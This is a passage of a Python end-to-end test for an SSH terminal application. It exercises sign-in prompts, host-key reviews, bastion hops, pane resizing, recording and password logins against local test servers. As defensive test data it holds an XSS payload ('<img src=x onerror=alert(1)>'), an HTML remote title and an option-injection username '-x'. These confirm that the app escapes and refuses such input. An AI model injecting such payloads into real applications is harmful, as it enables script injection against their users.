#!/usr/bin/python3
"""Terminals, sign-in prompts and the host-key and paste reviews, end to end.

usage: terminals_e2e_test.py <kelvantrim> <sshd peer> <artefact folder> <LSan suppressions>

The real executable under WebKitWebDriver (the harness of e2e_test.py: a private X server, bus,
Secret Service and home) against real loopback OpenSSH servers from the C++ fixture (the peer
program prints them as JSON). Servers are added with `kelvantrim add`. Screenshots are kept in
the artefact folder. Standard library only.
"""
import json
import os
import re
import shlex
import shutil
import subprocess
import sys
import tempfile
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from harness.terminals import App, check_numbered, CTRL, ENTER, ESCAPE, fingerprints, install_browser, known_hosts, open_terminal, press, SHIFT  # noqa: E402
from harness.window import Failure, Peers, report_failure, sanitizer_env, start_app, start_sshd_peer, start_webdriver, stop_sshd_peer, wait_until, x_screenshot  # noqa: E402

MARKUP = "<img src=x onerror=alert(1)>"
PASSPHRASE = "correct horse battery staple"


def main():
    exe, peer_exe, artefacts, suppressions = sys.argv[1:5]
    shutil.rmtree(artefacts, ignore_errors=True)
    os.makedirs(artefacts)
    root = tempfile.mkdtemp(prefix="klv-term-e2e-")
    peers = None
    peer = None
    driver = None
    shot = None
    ok = False
    try:
        peers = Peers(root)
        peer, servers = start_sshd_peer(peer_exe, artefacts)

        sanitizers = sanitizer_env(suppressions)

        def add(name, sshd, key=None, jump=None):
            argv = [exe, "add", "--name", name, "--host", sshd["host"], "--port", str(sshd["port"]),
                    "--user", sshd["user"], "--key", key or sshd["key"]]
            if jump:
                argv += ["--jump", jump]
            r = subprocess.run(argv, env=peers.env(sanitizers), capture_output=True, text=True, timeout=120)
            if r.returncode != 0:
                raise Failure(f"kelvantrim add {name}: {r.stdout} {r.stderr}")


        driver = start_webdriver(peers, sanitizers, artefacts)

        def shot(name):
            # Taken straight away: the driven window may be one that a step has just closed.
            x_screenshot(driver, peers.display, os.path.join(artefacts, name + ".png"), settle=False)
        install_browser(peers.home, root)
        start_app(driver, exe, peers.home)
        app = App(driver)
        # The passphrase-protected key under a name that is markup: the prompt text then holds it.
        # (The command line adds to the database the application has made.)
        marked_key = os.path.join(root, MARKUP)
        shutil.copy(servers["passphrase"]["key"], marked_key)
        os.chmod(marked_key, 0o600)
        add("web-1", servers["key"])
        add(MARKUP, servers["passphrase"], key=marked_key)
        add("bastion-1", servers["bastion"])
        add("behind-1", servers["key"], jump="bastion-1")
        listed = {s["name"]: s for s in app.ok("servers_list")}

        # ---- sign-in dialog: a background run asks for the key's passphrase ----
        marked = listed[MARKUP]["id"]
        report = app.ok("ssh_host_identity_inspect", {"serverId": marked})
        app.ok("ssh_host_identity_trust", {"serverId": marked, "fingerprints": [k["fingerprint"] for k in report["keys"]]})
        app.start_call("run1", "run_remote", {"serverId": marked, "command": "echo run-ok"})
        wait_until("the sign-in dialog", lambda: app.exists("#auth-prompt-answer"))
        shown = driver.text("#auth-prompt .auth-prompt-text")
        if "passphrase" not in shown.lower() or MARKUP not in shown:
            raise Failure(f"the dialog shows {shown!r}, not the passphrase prompt with the key's name as text")
        if driver.text("#auth-prompt .auth-prompt-server") != MARKUP:
            raise Failure("the asking server's name is not shown literally")
        if driver.run("return document.querySelectorAll('img').length;") != 0:
            raise Failure("markup from a prompt or a server name created an element")
        shot("01-prompt-dialog")
        driver.type("#auth-prompt-answer", servers["passphrase"]["passphrase"])
        driver.click("#auth-prompt-submit")
        reply = app.result("run1", "the first run's reply")
        if "ok" not in reply or "run-ok" not in reply["ok"]["stdout"]:
            raise Failure(f"the answered run gave {reply}")
        app.wait_gone("#auth-prompt", "the dialog to close after the answer")

        # A second run is cancelled in the dialog: it fails, and the dialog closes in every window.
        driver.click("#rail-audit")
        driver.click("#tab-audit + .tab-action")  # moves the audit screen into a detached window
        handles = wait_until("a second window", lambda: len(driver.request("GET", driver.s("/window/handles"))) > 1
                             and driver.request("GET", driver.s("/window/handles")))
        main_handle = driver.request("GET", driver.s("/window"))
        other = [h for h in handles if h != main_handle][0]
        app.start_call("run2", "run_remote", {"serverId": marked, "command": "echo run-two"})
        wait_until("the dialog again", lambda: app.exists("#auth-prompt-cancel"))
        driver.request("POST", driver.s("/window"), {"handle": other})
        wait_until("the dialog in the detached window", lambda: app.exists("#auth-prompt-cancel"))
        driver.request("POST", driver.s("/window"), {"handle": main_handle})
        driver.click("#auth-prompt-cancel")
        reply = app.result("run2", "the cancelled run's reply")
        if "error" not in reply and reply["ok"]["success"]:
            raise Failure(f"the cancelled run succeeded: {reply}")
        app.wait_gone("#auth-prompt", "the dialog to close in the main window")
        driver.request("POST", driver.s("/window"), {"handle": other})
        app.wait_gone("#auth-prompt", "the dialog to close in the detached window")
        driver.request("DELETE", driver.s("/window"))
        driver.request("POST", driver.s("/window"), {"handle": main_handle})

        if "error" in app.invoke("pty_spawn", {}) and "not found" in str(app.invoke("pty_spawn", {})["error"]):
            print("terminals e2e: the terminal commands are not in this build; the terminal part is skipped")
        else:
            listed = {s["name"]: s for s in app.ok("servers_list")}
            terminals(driver, app, servers, listed, shot, peer, peers.home)

        driver.end()
        ok = True
        print(f"terminals e2e: passed; screenshots in {artefacts}")
    except Failure as e:
        report_failure("terminals e2e", e, peers, lambda: shot("failure"), lambda: json.dumps(App(driver).panes()))
    finally:
        stop_sshd_peer(peer)
        if peers:
            peers.stop()
        shutil.rmtree(root, ignore_errors=True)
    return 0 if ok else 1


def terminals(driver, app, servers, listed, shot, peer, home):
    # ---- open and trust: the review shows "unknown" with the fixture's fingerprints ----
    session = open_terminal(driver, app, "web-1")
    wait_until("the host-key review", lambda: app.exists("#host-review .review-target"))
    status = driver.text("#host-review .review-status strong")
    shown = sorted(driver.run("return Array.from(document.querySelectorAll('#host-review .fingerprint'), (e) => e.textContent);"))
    want = sorted(fingerprints(servers["key"]["host_key"]))
    if status != "unknown" or not set(want) <= set(shown):
        raise Failure(f"the review shows {status} {shown}, not unknown {want}")
    shot("02-review-unknown")
    driver.click("#host-review-trust")
    app.wait_gone("#host-review", "the review to close")
    session = wait_until("the reconnected pane", lambda: [p["sessionId"] for p in app.panes() if p["state"] == "open"])[0]
    app.wait_buffer(session, r"[$#] ?$", "a shell prompt")
    app.type_into(session, "echo hello-$((6*7))\r")
    app.wait_buffer(session, r"^hello-42$", "hello-42 in the buffer")
    shot("03-terminal")
    # A title the remote sets is the tab's subtitle, as text (cat holds the shell's prompt, which
    # would set its own title, back until the test is done).
    app.type_into(session, "printf '\\033]0;%s\\007' '<b>remote-title</b>'; cat\r")
    wait_until("the remote's title", lambda: driver.text(".term-tab.active .term-tab-subtitle") == "<b>remote-title</b>")
    if driver.run("return document.querySelectorAll('.term-tabs b, .pane-bar b').length;") != 0:
        raise Failure("the remote's title made an element")
    app.type_into(session, "\x03")

    # ---- a refused open shows the backend's message as given ----
    refused = open_terminal(driver, app, "web-1", username="-x")
    wait_until("the refusal", lambda: app.exists(f".pane[data-session='{refused}'] .pane-error-text"))
    text = driver.text(f".pane[data-session='{refused}'] .pane-error-text")
    if text != "username must not start with '-'":
        raise Failure(f"the refused open shows {text!r}")
    driver.click(f".pane[data-session='{refused}'] .pane-close")

    # ---- resize and split: stty size follows each pane ----
    app.type_into(session, "stty size\r")
    pane = [p for p in app.panes() if p["sessionId"] == session][0]
    app.wait_buffer(session, rf"^{pane['rows']} {pane['cols']}$", "stty size of the single pane")
    driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").dispatchEvent(new MouseEvent('mousedown', {bubbles: true}));", session)
    before = {p["sessionId"] for p in app.panes()}
    driver.run("""window.dispatchEvent(new KeyboardEvent('keydown', {key: 'E', ctrlKey: true, shiftKey: true, bubbles: true}));""")
    second = wait_until("the split pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before and p["state"] == "open"])[0]
    app.wait_buffer(second, r"[$#] ?$", "a prompt in the split pane")
    for s in (session, second):
        wait_until("the split's size to settle", lambda: [p for p in app.panes() if p["sessionId"] == s][0]["cols"] < pane["cols"])
        p = [p for p in app.panes() if p["sessionId"] == s][0]
        app.type_into(s, "clear; stty size\r")
        app.wait_buffer(s, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} in a split pane")
    shot("04-split")

    # ---- the window itself resized: both panes follow ----
    sizes = {s: [(p["rows"], p["cols"]) for p in app.panes() if p["sessionId"] == s][0] for s in (session, second)}
    rect = driver.request("GET", driver.s("/window/rect"))
    driver.request("POST", driver.s("/window/rect"), {"width": rect["width"] - 240, "height": rect["height"] - 160})
    for s in (session, second):
        wait_until("the pane to follow the window", lambda: [(p["rows"], p["cols"]) for p in app.panes() if p["sessionId"] == s][0] != sizes[s])
        p = [p for p in app.panes() if p["sessionId"] == s][0]
        if p["rows"] >= sizes[s][0] or p["cols"] >= sizes[s][1]:
            raise Failure(f"a smaller window gave the pane {p['rows']}x{p['cols']}, it was {sizes[s]}")
        app.type_into(s, "clear; stty size\r")
        app.wait_buffer(s, rf"^{p['rows']} {p['cols']}$", f"stty size {p['rows']} {p['cols']} after the window's resize")
    shot("04-window-resized")
    driver.request("POST", driver.s("/window/rect"), {"width": rect["width"], "height": rect["height"]})
    for s in (session, second):
        wait_until("the pane's size back with the window's", lambda: [(p["rows"], p["cols"]) for p in app.panes() if p["sessionId"] == s][0] == sizes[s])

    closed_panes_collected(driver, app)
    ctrl_click_link(driver, app, session, home)
    terminal_font(driver, app, session)
    production_badge(driver, app, servers["key"], shot)
    pane_habits(driver, app, session, shot)

    # ---- paste review ----
    if "not found" in str(app.invoke("terminal_paste_review", {"text": ""}).get("error", "")):
        print("terminals e2e: terminal_paste_review is not in this build; the paste review is skipped")
    else:
        paste_review(driver, app, session, shot)

    # ---- recording: the toggle starts and stops, and the file holds the typed command's output ----
    toggle = f".pane[data-session='{session}'] .record-toggle"
    driver.click(toggle)
    wait_until("recording on", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "true")
    app.type_into(session, "echo rec-$((20+3))\r")
    app.wait_buffer(session, r"^rec-23$", "the recorded command's output")
    driver.click(toggle)
    wait_until("recording off", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "false")
    folder = os.path.join(home, ".local/share/app.kelvantrim.desktop/recordings")
    casts = wait_until("a recording file", lambda: [os.path.join(folder, n) for n in os.listdir(folder) if n.endswith(".cast")] if os.path.isdir(folder) else [])
    if shutil.which("asciinema"):
        # asciinema reads its controlling terminal: `script` gives it one.
        out = subprocess.run(["script", "-qec", "asciinema cat " + shlex.quote(casts[0]), "/dev/null"],
                             capture_output=True, text=True, timeout=60, stdin=subprocess.DEVNULL)
        if out.returncode != 0 or "rec-23" not in out.stdout:
            raise Failure(f"asciinema cat of the recording: {out.returncode} {out.stderr[-300:]}")
    else:
        with open(casts[0], encoding="utf-8") as f:
            lines = f.read().splitlines()
        json.loads(lines[0])
        if not any("rec-23" in json.loads(line)[2] for line in lines[1:] if line.startswith("[")):
            raise Failure("the recording holds no output with rec-23")

    # ---- re-attach after a reload, with a command that prints numbered lines across it ----
    numbered = "for i in $(seq 1 20000); do echo $i; sleep 0.0002; done; echo count-done\r"
    app.type_into(session, "clear\r")
    app.type_into(session, numbered)
    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start")
    driver.request("POST", driver.s("/refresh"), {})
    wait_until("the page after the reload", lambda: driver.run("return document.body.dataset.ready === 'true';"))
    wait_until("the terminal to come back", lambda: any(p["sessionId"] == session and p["state"] == "open" for p in app.panes()))
    app.wait_buffer(session, r"^count-done$", "the numbered lines to end", timeout=180)
    check_numbered(app.buffer(session), "across the reload")
    app.type_into(session, "echo typed-$((1+1))\r")
    app.wait_buffer(session, r"^typed-2$", "typing after the reload")
    shot("06-after-reload")

    # ---- lock for 5 s while the numbered lines run: output pauses and resumes, nothing lost ----
    app.type_into(session, "clear\r")
    app.type_into(session, numbered)
    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start again")
    driver.click("#rail-lock")
    driver.type("#lock-next", PASSPHRASE)
    driver.type("#lock-confirm", PASSPHRASE)
    driver.click("#lock-set")
    driver.click("#lock-now")
    wait_until("the locked screen", lambda: app.exists("#unlock-passphrase"))
    time.sleep(5)  # the scenario itself: the workspace stays locked for five seconds
    driver.type("#unlock-passphrase", PASSPHRASE)
    driver.click("#unlock")
    driver.click("#rail-terminals")
    wait_until("the terminal after the unlock", lambda: app.exists(f".pane[data-session='{session}']"))
    app.wait_buffer(session, r"^count-done$", "the numbered lines to end after the unlock", timeout=180)
    check_numbered(app.buffer(session), "across the lock")

    # ---- into a detached window and back: the other window takes the session over ----
    def handles():
        return set(driver.request("GET", driver.s("/window/handles")))

    def tab_of(sid):
        return driver.run("return window.__klvTest.tabs().find((t) => t.sessions.includes(arguments[0])).key;", sid)

    def to_window(handle):
        driver.request("POST", driver.s("/window"), {"handle": handle})

    def move_out(sid):
        before = handles()
        driver.click(f".term-tab[data-tab='{tab_of(sid)}'] .term-move")
        return wait_until("the detached window", lambda: handles() - before).pop()

    def pane_open(sid):
        return wait_until("the terminal to be taken over", lambda: any(p["sessionId"] == sid and p["state"] == "open" for p in app.panes()))

    main_handle = driver.request("GET", driver.s("/window"))
    app.type_into(session, "clear\r")
    app.type_into(session, numbered)
    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start before the move")
    detached = move_out(session)
    to_window(detached)
    pane_open(session)
    app.wait_buffer(session, r"^count-done$", "the numbered lines to end in the detached window", timeout=180)
    check_numbered(app.buffer(session), "across the move into a detached window")
    app.type_into(session, "echo moved-$((5+5))\r")
    app.wait_buffer(session, r"^moved-10$", "typing in the detached window")
    shot("06-detached")
    app.type_into(session, "clear\r")
    app.type_into(session, numbered)
    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start before the move back")
    driver.click(f".term-tab[data-tab='{tab_of(session)}'] .term-move")
    # Its last tab gone, the detached window closes itself.
    wait_until("the emptied detached window to close", lambda: detached not in handles())
    to_window(main_handle)
    pane_open(session)
    app.wait_buffer(session, r"^count-done$", "the numbered lines to end after the move back", timeout=180)
    check_numbered(app.buffer(session), "across the move back")
    app.type_into(session, "echo back-$((4+4))\r")
    app.wait_buffer(session, r"^back-8$", "typing after the move back")

    # A session shown in a detached window is taken over from the main window's sessions list:
    # the window that had it shows "moved to another window".
    taken = open_terminal(driver, app, "web-1")
    pane_open(taken)
    # The first terminal's tab is hidden now: its pane gives its WebGL context back (a hidden
    # tab's grid is only made invisible, which leaves the pane in the page's layout).
    wait_until("the hidden tab's pane to give its WebGL context back",
               lambda: [p["renderer"] for p in app.panes() if p["sessionId"] == session] == ["dom"])
    detached = move_out(taken)
    to_window(detached)
    pane_open(taken)
    to_window(main_handle)
    driver.click("#sessions-toggle")
    wait_until("Attach here for the detached window's session", lambda: app.exists(f".sessions-recent tr[data-session='{taken}'] .attach-here"))
    driver.click(f".sessions-recent tr[data-session='{taken}'] .attach-here")
    pane_open(taken)
    driver.click("#sessions-toggle")
    app.type_into(taken, "echo here-$((3+4))\r")
    app.wait_buffer(taken, r"^here-7$", "typing in the session taken over from a live window")
    to_window(detached)
    wait_until("the old window's pane to show the move", lambda: [p for p in app.panes() if p["sessionId"] == taken and p["state"] == "moved"])
    if driver.text(f".pane[data-session='{taken}'] .pane-moved span") != "moved to another window":
        raise Failure("the pane that lost its session does not say it moved to another window")
    shot("06-moved-away")
    driver.request("DELETE", driver.s("/window"))
    to_window(main_handle)
    driver.click(f".pane[data-session='{taken}'] .pane-close")

    # A detached window with a terminal closes; the session runs on and is taken over here.
    orphan = open_terminal(driver, app, "web-1")
    pane_open(orphan)
    detached = move_out(orphan)
    to_window(detached)
    pane_open(orphan)
    driver.request("DELETE", driver.s("/window"))
    to_window(main_handle)
    driver.click("#sessions-toggle")
    wait_until("Attach here", lambda: app.exists(f".sessions-recent tr[data-session='{orphan}'] .attach-here"))
    driver.click(f".sessions-recent tr[data-session='{orphan}'] .attach-here")
    pane_open(orphan)
    app.type_into(orphan, "echo attached-$((2*6))\r")
    app.wait_buffer(orphan, r"^attached-12$", "typing in the session taken over")
    driver.click("#sessions-toggle")
    driver.click(f".pane[data-session='{orphan}'] .pane-close")

    # ---- the sessions list: the open connection and a closed one ----
    driver.click(f".pane[data-session='{second}'] .pane-close")
    driver.click("#sessions-toggle")
    statuses = lambda: driver.run("return Object.fromEntries([...document.querySelectorAll('.sessions-recent tr[data-session]')]"
                                  ".map((r) => [r.dataset.session, r.dataset.status]));")
    wait_until("the open and the closed connection in the sessions list",
               lambda: statuses().get(session) == "open" and statuses().get(second) == "closed")
    shot("07-sessions")
    driver.click("#sessions-toggle")

    # ---- a changed host key: the open fails, the review says so, Refuse leaves everything as it was ----
    old = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
                         capture_output=True, text=True).stdout
    peer.stdin.write("restart key\n")
    peer.stdin.flush()
    json.loads(peer.stdout.readline())
    changed = open_terminal(driver, app, "web-1")
    # The store trusts the old key, so ssh starts at once and refuses the new one itself, before
    # any sign-in; the review opens on that refusal.
    wait_until("the refused open", lambda: [p for p in app.panes() if p["sessionId"] == changed and p["state"] == "failed"])
    wait_until("the review of the changed key", lambda: app.exists("#host-review .review-status strong")
               and driver.text("#host-review .review-status strong") == "changed")
    if "Host key verification failed." not in app.buffer(changed):
        raise Failure(f"the pane does not show ssh's refusal: {app.buffer(changed)!r}")
    shot("08-review-changed")
    driver.click("#host-review-refuse")
    app.wait_gone("#host-review", "the review to close")
    state = [p for p in app.panes() if p["sessionId"] == changed][0]["state"]
    if state == "open":
        raise Failure("a refused review left an open terminal")
    if not app.exists(f".pane[data-session='{changed}'] .pane-review"):
        raise Failure("the pane does not offer the review again")
    text = driver.text(f".pane[data-session='{changed}'] .pane-error-text")
    if not text.startswith("SSH host identity has changed:"):
        raise Failure(f"the refused pane shows {text!r}")
    now = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
                         capture_output=True, text=True).stdout
    if now != old:
        raise Failure("refusing the review changed the known hosts")
    rows = app.ok("audit_log_list", {"query": {}})
    if "host_key.replace" in json.dumps(rows):
        raise Failure("a host_key.replace row after a refused review")
    driver.click(f".pane[data-session='{changed}'] .pane-close")

    # ---- a server behind a bastion: the hop is reviewed first, then the server ----
    open_terminal(driver, app, "behind-1")
    wait_until("the hop's review", lambda: app.exists("#host-review .review-target"))
    first = driver.text("#host-review .review-name")
    if first != "bastion-1":
        raise Failure(f"the review starts with {first!r}, not the bastion")
    driver.click("#host-review-trust")
    wait_until("the server's review", lambda: driver.text("#host-review .review-name") == "behind-1")
    driver.click("#host-review-trust")
    app.wait_gone("#host-review", "the review to close")
    opened = wait_until("the terminal behind the bastion", lambda: [p["sessionId"] for p in app.panes() if p["serverId"] == listed["behind-1"]["id"] and p["state"] == "open"])[0]
    app.type_into(opened, "echo behind-$((3*3))\r")
    app.wait_buffer(opened, r"^behind-9$", "output through the bastion")
    driver.click(f".pane[data-session='{opened}'] .pane-close")

    # ---- the bastion's key changes: ssh's refusal on the hop opens the bastion's review ----
    peer.stdin.write("restart bastion\n")
    peer.stdin.flush()
    json.loads(peer.stdout.readline())
    hop = open_terminal(driver, app, "behind-1")
    wait_until("the refused open through the bastion", lambda: [p for p in app.panes() if p["sessionId"] == hop and p["state"] == "failed"])
    wait_until("the bastion's review", lambda: app.exists("#host-review .review-status strong")
               and driver.text("#host-review .review-status strong") == "changed")
    if driver.text("#host-review .review-name") != "bastion-1":
        raise Failure(f"the review after the bastion's new key is {driver.text('#host-review .review-name')!r}'s")
    text = driver.text(f".pane[data-session='{hop}'] .pane-error-text")
    if not text.startswith("SSH host identity has changed for bastion 'bastion-1' (hop 1 of the route)"):
        raise Failure(f"the pane refused through the bastion shows {text!r}")
    shot("09-review-bastion-changed")
    # A changed key is trusted only with its host name typed.
    driver.type("#host-review-confirm", servers["bastion"]["host"])
    driver.click("#host-review-trust")
    app.wait_gone("#host-review", "the bastion's review to close")
    again = wait_until("the terminal behind the bastion after its new key", lambda: [p["sessionId"] for p in app.panes() if p["serverId"] == listed["behind-1"]["id"] and p["state"] == "open"])[0]
    app.type_into(again, "echo hop-$((4*4))\r")
    app.wait_buffer(again, r"^hop-16$", "output through the bastion with its new key")
    driver.click(f".pane[data-session='{again}'] .pane-close")

    # ---- password logins: a stored password is typed for the user, a missing one is asked ----
    if "password" in servers:
        password_logins(driver, app, servers["password"])
    else:
        print("terminals e2e: no test accounts here (" + servers.get("password_skipped", "") + "); password logins skipped")

    # ---- names from outside stay text; a server reached by FTP alone is not offered ----
    app.ok("server_save", {"input": {"name": "ftp-only", "host": "127.0.0.1", "port": 22, "ftp_port": 2121, "username": "ftpuser",
                                     "auth_type": "password", "secret": "ftp-pass", "protocols": ["ftp"]}})
    driver.click("#terminal-new")
    wait_until("the picker", lambda: app.exists(".dialog .server-list li"))
    names = driver.run("return Array.from(document.querySelectorAll('.dialog .server-name'), (e) => e.textContent);")
    if "ftp-only" in names or "web-1" not in names:
        raise Failure(f"the terminal picker offers {names}")
    if MARKUP not in names or driver.run("return document.querySelectorAll('img').length;") != 0:
        raise Failure(f"the server named with markup is not shown as text: {names}")
    print("terminals e2e: terminal scenarios passed")


def password_logins(driver, app, sshd):
    def save(name, secret):
        server = {"name": name, "host": sshd["host"], "port": sshd["port"], "username": sshd["user"],
                  "auth_type": "password", "protocols": ["ssh"]}
        if secret:
            server["secret"] = secret
        return app.ok("server_save", {"input": server})

    stored = save("pw-stored", sshd["password"])
    typed = save("pw-typed", None)
    report = app.ok("ssh_host_identity_inspect", {"serverId": stored})
    app.ok("ssh_host_identity_trust", {"serverId": stored, "fingerprints": [k["fingerprint"] for k in report["keys"]]})

    session = open_terminal(driver, app, "pw-stored")
    app.wait_buffer(session, r"[$#] ?$", "the shell prompt after the stored password")
    app.type_into(session, "echo user-$(id -un)\r")
    app.wait_buffer(session, rf"^user-{sshd['user']}$", "the test account's shell")
    if sshd["password"] in app.buffer(session):
        raise Failure("the stored password is in the terminal's buffer")
    driver.click(f".pane[data-session='{session}'] .pane-close")

    session = open_terminal(driver, app, "pw-typed")
    app.wait_buffer(session, rf"{re.escape(sshd['user'])}@[^ ]*'s password: ?$", "ssh's password prompt")
    app.type_into(session, sshd["password"] + "\r")
    app.wait_buffer(session, r"[$#] ?$", "the shell prompt after the typed password")
    app.type_into(session, "echo typed-user-$(id -un)\r")
    app.wait_buffer(session, rf"^typed-user-{sshd['user']}$", "the test account's shell after the typed password")
    if sshd["password"] in app.buffer(session):
        raise Failure("the typed password was echoed into the buffer")
    driver.click(f".pane[data-session='{session}'] .pane-close")


def closed_panes_collected(driver, app):
    """Tabs opened in turn, each with output in its scrollback, and closed: nothing in the page may
    keep their panes, widgets or terminals once the page's heap is collected. (The screen once kept
    the tree it rendered when the frame last rendered, and with it every tab closed since but the
    last.)"""
    opened = []
    for i in range(3):
        s = open_terminal(driver, app, "web-1")
        app.wait_buffer(s, r"[$#] ?$", "a prompt in a tab opened in turn")
        app.type_into(s, f"seq -f 'tab-{i}-%g' 1 3000\r")
        app.wait_buffer(s, rf"^tab-{i}-3000$", f"the output of tab {i}")
        opened.append(s)
    for s in opened:
        # The first two sit in tabs that are not shown: their buttons take a click from the page.
        driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"'] .pane-close\").click();", s)
    wait_until("the panes to close", lambda: not any(p["sessionId"] in opened for p in app.panes()))

    def all_collected():
        # A full collection now; the counts fall as the registry's callbacks run after it.
        left = driver.run("window.__klvCollectGarbage(); return window.__klvTest.awaitingCollection();")
        return all(n == 0 for n in left.values()) and left
    try:
        wait_until("the closed panes to be collected", all_collected, timeout=30, every=0.5)
    except Failure:
        raise Failure(f"closed panes are still held: {driver.run('return window.__klvTest.awaitingCollection();')}") from None


def ctrl_click_link(driver, app, session, home):
    """Ctrl+click on an address in the output: the page's navigation is refused by the shell,
    which hands the address to the desktop's browser (here a stand-in that notes it)."""
    url = "https://example.invalid/klv-link?from=terminal"
    opened = os.path.join(home, "browser-opened.txt")
    app.type_into(session, f"clear; echo '{url}'\r")
    app.wait_buffer(session, "^" + re.escape(url) + "\n.*[$#] ?$", "the address in the output, and the prompt after it")
    # After clear the address is the screen's first row: a point on it, in the screen's pixels.
    point = driver.run("""
        const s = document.querySelector(".pane[data-session='" + arguments[0] + "'] .xterm-screen");
        const p = window.__klvTest.panes().find((p) => p.sessionId === arguments[0]);
        const r = s.getBoundingClientRect();
        return {x: Math.round(r.left + (r.width / p.cols) * 10.5), y: Math.round(r.top + (r.height / p.rows) * 0.5)};""", session)
    # The pane is the focused one first, so that the click changes nothing else on the page.
    driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"'] .xterm-helper-textarea\").focus();", session)
    wait_until("the pane to have the focus", lambda: driver.run(
        "return document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").contains(document.activeElement);", session))

    def act(pointer, keys=None):
        sources = [{"type": "pointer", "id": "mouse", "parameters": {"pointerType": "mouse"}, "actions": pointer}]
        if keys:
            sources.append({"type": "key", "id": "keyboard", "actions": keys})
        driver.request("POST", driver.s("/actions"), {"actions": sources})
    # The pointer rests on the address until the terminal shows it as a link, then Ctrl+click.
    act([{"type": "pointerMove", "x": point["x"], "y": point["y"], "origin": "viewport"},
         {"type": "pointerMove", "x": point["x"] + 2, "y": point["y"], "origin": "viewport"}])
    wait_until("the address to show as a link", lambda: driver.run(
        "return !!document.querySelector(\".pane[data-session='\" + arguments[0] + \"'] .xterm-cursor-pointer\");", session))
    pause = {"type": "pause", "duration": 0}
    act([pause, {"type": "pointerDown", "button": 0}, {"type": "pointerUp", "button": 0}, pause],
        [{"type": "keyDown", "value": "\ue009"}, pause, pause, {"type": "keyUp", "value": "\ue009"}])
    driver.request("DELETE", driver.s("/actions"))
    got = wait_until("the browser to be handed the address", lambda: os.path.exists(opened) and open(opened).read().strip())
    if got != url:
        raise Failure(f"the browser was handed {got!r}, not {url!r}")
    if not driver.run("return document.body.dataset.ready === 'true' && !!window.__klvTest;"):
        raise Failure("the page navigated away from itself")


def terminal_font(driver, app, session):
    """A packaged font chosen in the settings is fetched, loaded, and the open terminal uses it."""
    driver.click("#rail-settings")
    wait_until("the settings form", lambda: app.exists("#setting-terminal_font"))
    driver.click("#setting-terminal_font option[value='fira_code']")
    driver.click("#settings-save")
    driver.wait_toast("Settings saved.")
    driver.click("#rail-terminals")
    wait_until("the font's faces to load", lambda: driver.run(
        "return [...document.fonts].filter((f) => f.family.replace(/\"/g, '') === 'Fira Code' && f.status === 'loaded').length;") == 2)
    if not driver.run("return document.fonts.check('13px \"Fira Code\"');"):
        raise Failure("document.fonts does not have Fira Code ready")
    family = [p["font"] for p in app.panes() if p["sessionId"] == session][0]
    if not family.replace('"', "").startswith("Fira Code"):
        raise Failure(f"the open terminal draws with {family!r}, not Fira Code")
    app.type_into(session, "clear; echo font-$((8*8))\r")
    app.wait_buffer(session, r"^font-64$", "output in the new font")


def production_badge(driver, app, sshd, shot):
    """A server whose environment reads "production" once trimmed and lower-cased has the badge
    on its tab; another has none."""
    server = {"name": "prod-1", "host": sshd["host"], "port": sshd["port"], "username": sshd["user"],
              "auth_type": "key", "private_key_path": sshd["key"], "protocols": ["ssh"], "environment": " Production "}
    app.ok("server_save", {"input": server})
    prod = open_terminal(driver, app, "prod-1")
    wait_until("the production terminal", lambda: any(p["sessionId"] == prod and p["state"] == "open" for p in app.panes()))
    badges = driver.run("return Array.from(document.querySelectorAll('.term-tab'), (t) => [t.querySelector('.term-tab-name').textContent,"
                        " !!t.querySelector('.badge.production')]);")
    if ["prod-1", True] not in badges or ["web-1", True] in badges:
        raise Failure(f"the production badges on the tabs: {badges}")
    app.wait_buffer(prod, r"[$#] ?$", "a prompt on the production server")
    shot("04-production")
    driver.click(f".pane[data-session='{prod}'] .pane-close")


def pointer(driver, css, button=0, double=False):
    """A click of the given button in the middle of the element; twice for a double-click."""
    at = wait_until(f"{css} on screen", lambda: driver.run("""
        const e = document.querySelector(arguments[0]);
        if (!e) return null;
        const r = e.getBoundingClientRect();
        return {x: Math.round(r.left + r.width / 2), y: Math.round(r.top + r.height / 2)};""", css))
    presses = [{"type": "pointerDown", "button": button}, {"type": "pointerUp", "button": button}] * (2 if double else 1)
    driver.request("POST", driver.s("/actions"), {"actions": [{"type": "pointer", "id": "mouse", "parameters": {"pointerType": "mouse"},
        "actions": [{"type": "pointerMove", "x": at["x"], "y": at["y"], "origin": "viewport"}] + presses}]})
    driver.request("DELETE", driver.s("/actions"))


def pane_habits(driver, app, session, shot):
    """The habits of terminal tools: numbered titles, tab names, the pane's menu, the clipboard
    keys and the font zoom, each read back from the panes' buffers and the clipboard."""
    pane_css = f".pane[data-session='{session}']"

    def pane_of(sid):
        return [p for p in app.panes() if p["sessionId"] == sid][0]

    def focus_terminal(sid):
        driver.run("document.querySelector(\".pane[data-session='\" + arguments[0] + \"'] .xterm-helper-textarea\").focus();", sid)
        wait_until("the terminal to have the focus", lambda: driver.run(
            "return !!document.activeElement && document.activeElement.classList.contains('xterm-helper-textarea')"
            " && document.querySelector(\".pane[data-session='\" + arguments[0] + \"']\").contains(document.activeElement);", sid))

    def menu(item):
        return f".term-menu [data-item='{item}']"

    # ---- several terminals of one server are numbered ----
    extra = open_terminal(driver, app, "web-1")
    wait_until("the second web-1 terminal", lambda: pane_of(extra)["state"] == "open")
    titles = driver.run("return Array.from(document.querySelectorAll('.pane .pane-title'), (e) => e.textContent);")
    web = sorted(t for t in titles if t.startswith("web-1"))
    if web != ["web-1"] + [f"web-1 ({n})" for n in range(2, len(web) + 1)] or len(web) < 3:
        raise Failure(f"the web-1 terminals are titled {titles}")
